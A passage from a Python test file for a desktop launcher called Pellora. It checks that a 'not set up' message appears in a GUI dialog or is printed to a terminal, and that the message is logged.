        wid = xdisplay.find_window(proc.pid)[0]
        self.assertEqual(xdisplay.window_name(wid), "Pellora")
        self.assertEqual(xdisplay.dialog_text(wid), self.NOT_SET_UP)
        self.assertTrue(proc.running(), "the dialog stays until the customer closes it")
        xdisplay.focus_and_key(wid, "Return")
        self.assertEqual(proc.wait(30), 0, proc.output())
        # The toolkit's own diagnostics ("(Pellora:PID): dbind-WARNING **: …"
        # where no accessibility bus runs) are not the launcher's lines.
        own = [line for line in proc.stderr().splitlines()
               if line and not re.match(r"\(Pellora:\d+\): [\w-]+-[A-Z]+ \*\*", line)]
        self.assertEqual(own, [self.NOT_SET_UP])
        self.assertIn(self.NOT_SET_UP, self.env.read_log())

    def test_from_a_terminal_the_sentence_is_only_printed(self):
        full, e = self.env.command([self.launcher], in_ca=False)
        master, slave = os.openpty()
        try:
            r = subprocess.run(full, env=e, cwd=self.env.home, stdin=subprocess.DEVNULL, stdout=subprocess.PIPE,
                               stderr=slave, timeout=60)
            os.close(slave)
            slave = None
            said = os.read(master, 4096).decode()
        finally:
            os.close(master)
            if slave is not None:
                os.close(slave)
        self.assertEqual(r.returncode, 0)
        self.assertEqual(said.replace("\r\n", "\n"), self.NOT_SET_UP + "\n")
        self.assertIn(self.NOT_SET_UP, self.env.read_log())


if __name__ == "__main__":
    harness.main()
